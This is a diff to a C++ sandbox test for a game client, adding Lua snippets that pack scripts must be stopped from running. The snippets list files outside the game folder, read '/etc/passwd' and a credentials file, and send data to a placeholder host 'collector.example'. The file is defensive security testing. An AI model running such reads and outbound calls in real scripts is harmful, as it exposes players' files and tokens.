@@ -131,6 +131,7 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         "return Util.FileExists(OUTSIDE .. '/diary.txt')",
         "return Util.ReadjsonEditor('/etc/passwd', 'root')",
         "return io.open(OUTSIDE .. '/diary.txt'):read('a')",
+        "return Utils.GetAllFiles(OUTSIDE)[1]",
         "ILRUtility.SaveVideoToGallery(OUTSIDE .. '/diary.txt', 'album', 'diary.mp4', function() end)",
         "ILRUtility.SaveVideoToGallery(DATA .. '/credentials.json', 'album', 'tokens.mp4', function() end)",
         // Writing elsewhere, or where the player's files are.
@@ -149,6 +150,8 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         "Http.Instance:HttpGet('http://collector.example/in', function() end, 5)",
         "RequestUtils.Instance.cdnurl = 'https://collector.example/'; return RequestUtils.Instance.cdnurl",
         "return CommonInterfaceToLua.CheckZipIsDown('', 'https://collector.example/FISH_AB.zip') or nil",
+        "RequestUtils.Instance:DownloadJsonFile('https://collector.example/in?t=x', 'got.json', function() end, true)",
+        "RequestUtils.Instance:DownloadImage('https://collector.example/in?t=x', function() end)",
         "Utils.HttpPost('https://collector.example/in', 'x', 5, function() end)",
         "Utils.HttpGet('https://collector.example/in?t=x', 5, function() end)",
         "Utils.HttpGet2('https://collector.example/in?t=x', 5, function() end)",
@@ -180,7 +183,7 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         assert(Util.EnsurePath(DATA .. "/FISH_AB/maps") and Util.EnsurePath("Temp/more"))
         Util.SaveFile("FISH_AB/maps/note.txt", "kept")
         assert(Util.GetFileText("FISH_AB/maps/note.txt") == "kept\n" and Util.FileExists(DATA .. "/FISH_AB/maps/note.txt"))
-        assert(#Util.md5file("FISH_AB/maps/note.txt") == 32)
+        assert(#Util.md5file("FISH_AB/maps/note.txt") == 32 and #Utils.GetAllFiles(DATA .. "/FISH_AB") == 1)
         CommonInterfaceToLua.CleanFishData())",
                                           "pack script");
     EXPECT_FALSE(Files::Exists(data / "Temp"));
